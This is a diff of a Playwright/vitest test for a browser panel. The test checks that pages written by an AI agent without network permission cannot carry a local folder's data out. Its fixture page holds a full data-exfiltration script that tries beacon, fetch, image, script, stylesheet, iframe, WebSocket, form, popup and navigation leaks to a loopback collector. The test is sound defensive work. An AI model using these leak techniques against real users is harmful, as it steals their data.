@@ -6,8 +6,9 @@ import path from 'node:path';
 import type { Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { BrowserSnapshot } from '../src/contracts/taverel-bridge.js';
-import { BrowserPanel } from '../src/files/browser-panel.js';
-import type { WebView } from '../src/platform/web-views.js';
+import { BrowserPanel, type LocalWebFiles } from '../src/files/browser-panel.js';
+import { localWebResponse } from '../src/files/local-web.js';
+import type { BrowsingAreaOptions, WebView } from '../src/platform/web-views.js';
 import { ChromiumWebViews } from '../src/platform/web-shell/chromium-web-views.js';
 import { findChromium } from '../src/platform/web-shell/chromium-app-window.js';
 import { FakePlatform, type FakeWindow } from '../testing/fake-platform.js';
@@ -53,7 +54,7 @@ afterAll(async () => {
 });
 
 /** A browser panel over a main window, its local pages served by `localWebResponse`. */
-function panelOver(webViews: ConstructorParameters<typeof BrowserPanel>[0]['webViews'], localWebResponse: (root: string, host: string, request: Request) => Promise<Response>) {
+function panelOver(webViews: ConstructorParameters<typeof BrowserPanel>[0]['webViews'], localWebResponse: LocalWebFiles['localWebResponse']) {
   const platform = new FakePlatform();
   const window = platform.windows.create({ kind: 'main', title: 'Lumora', width: 1200, height: 800, show: true, backgroundColor: '#000' }) as FakeWindow;
   const panel = new BrowserPanel({
@@ -69,10 +70,10 @@ function panelOver(webViews: ConstructorParameters<typeof BrowserPanel>[0]['webV
 }
 
 describe.runIf(chromium)('browser panel on Chromium web views', () => {
-  it('opens a local output, follows it, goes back, refuses a mail link and opens a pop-up as a remote tab', { timeout: 60_000 }, async () => {
+  it('opens a local output of a turn with network, follows it, goes back, refuses a mail link and opens a pop-up as a remote tab', { timeout: 60_000 }, async () => {
     const recording = {
-      area: (name: string) => {
-        const area = views.area(name);
+      area: (name: string, options?: BrowsingAreaOptions) => {
+        const area = views.area(name, options);
         return {
           name,
           setPermissionHandlers: area.setPermissionHandlers.bind(area),
@@ -94,7 +95,7 @@ describe.runIf(chromium)('browser panel on Chromium web views', () => {
     });
     const tab = (index: number) => last().tabs[index];
 
-    await panel.openLocalFile(path.join(folder.root, 'out', 'index.html'), 7);
+    await panel.openLocalFile(path.join(folder.root, 'out', 'index.html'), 7, undefined, true);
     await poll(() => tab(0)?.title).toBe('Report');
     expect(tab(0)!.url).toMatch(/^taverel-web:\/\/[0-9a-f]{64}\/index\.html$/);
     const page = (created[0] as unknown as { pageForTests: Page }).pageForTests;
@@ -126,6 +127,76 @@ describe.runIf(chromium)('browser panel on Chromium web views', () => {
     await page.click('#remote');
     await poll(() => tab(0)?.title).toBe('Remote /from-local');
     panel.reset();
+  });
+
+  it('runs the scripts of a page from a turn without network while nothing it tries leaves its folder', { timeout: 90_000 }, async () => {
+    const collected: string[] = [];
+    const collector = http.createServer((request, response) => {
+      collected.push(`${request.method} ${request.url}`);
+      response.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/plain' });
+      response.end('ok');
+    });
+    collector.on('upgrade', (request, socket) => {
+      collected.push(`UPGRADE ${request.url}`);
+      socket.destroy();
+    });
+    await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
+    const away = `127.0.0.1:${(collector.address() as { port: number }).port}`;
+    const site = path.join(folder.root, 'agent-output');
+    mkdirSync(site);
+    writeFileSync(path.join(site, 'data.json'), JSON.stringify({ secret: '项目数据' }));
+    writeFileSync(path.join(site, 'style.css'), 'body { color: rgb(1, 2, 3); }');
+    // Everything a page the agent wrote could use to carry its folder's data away, then a report in its title.
+    writeFileSync(
+      path.join(site, 'index.html'),
+      `<!doctype html><title>Report</title><link rel="stylesheet" href="style.css">
+       <iframe name="sink"></iframe><form id="form" method="POST" target="sink" action="http://${away}/form"><input name="d"></form>
+       <script>
+         const refused = new Set();
+         document.addEventListener('securitypolicyviolation', (event) => refused.add(event.effectiveDirective));
+         const settle = (element) => new Promise((resolve) => { element.onload = element.onerror = resolve; });
+         const add = (tag, fields) => { const element = Object.assign(document.createElement(tag), fields); const settled = settle(element); document.head.append(element); return settled; };
+         (async () => {
+           const data = await (await fetch('data.json')).text();
+           const leak = encodeURIComponent(data);
+           navigator.sendBeacon('http://${away}/beacon', data);
+           const tries = [
+             fetch('http://${away}/fetch?' + leak, { method: 'POST', body: data, mode: 'no-cors' }).catch(() => undefined),
+             add('img', { src: 'http://${away}/image?' + leak }),
+             add('script', { src: 'http://${away}/script.js?' + leak }),
+             add('link', { rel: 'stylesheet', href: 'http://${away}/sheet.css?' + leak }),
+             add('iframe', { src: 'http://${away}/frame?' + leak }),
+             new Promise((resolve) => { const socket = new WebSocket('ws://${away}/socket?' + leak); socket.onerror = socket.onclose = resolve; }),
+           ];
+           document.getElementById('form').d.value = data;
+           document.getElementById('form').submit();
+           await Promise.all(tries);
+           await new Promise((resolve) => setTimeout(resolve, 0));
+           document.title = 'read ' + JSON.parse(data).secret + ' in ' + getComputedStyle(document.body).color + '; refused ' + [...refused].sort().join(' ');
+           window.open('http://${away}/popup?' + leak);
+           location.href = 'http://${away}/navigate?' + leak;
+         })();
+       </script>`,
+    );
+    const { panel, last } = panelOver(views, localWebResponse);
+    try {
+      await panel.openLocalFile(path.join(site, 'index.html'), 7);
+      // The scripts ran and read the folder; every way out was refused by the page's policy.
+      await poll(() => last().tabs[0]?.title).toBe('read 项目数据 in rgb(1, 2, 3); refused connect-src form-action frame-src img-src script-src-elem style-src-elem');
+      await poll(() => last().tabs[0]?.error).toBe('该网页来自没有网络权限的任务，已阻止它打开其他网站。');
+      expect(last().tabs).toHaveLength(1);
+      expect(last().tabs[0]!.url).toMatch(/^taverel-web:\/\/[0-9a-f]{64}\/index\.html$/);
+      expect(collected).toEqual([]);
+
+      // The same page from a turn that had network goes to the other site, as a pop-up and in its own
+      // tab (Chromium itself keeps a secure page's subresources off a loopback server).
+      await panel.openLocalFile(path.join(site, 'index.html'), 7, undefined, true);
+      await poll(() => collected.map((entry) => entry.split('?')[0]).sort()).toEqual(['GET /navigate', 'GET /popup']);
+      expect(last().tabs.map((tab) => new URL(tab.url).pathname)).toEqual(['/index.html', '/navigate', '/popup']);
+    } finally {
+      panel.reset();
+      await new Promise((resolve) => collector.close(resolve));
+    }
   });
 });
 
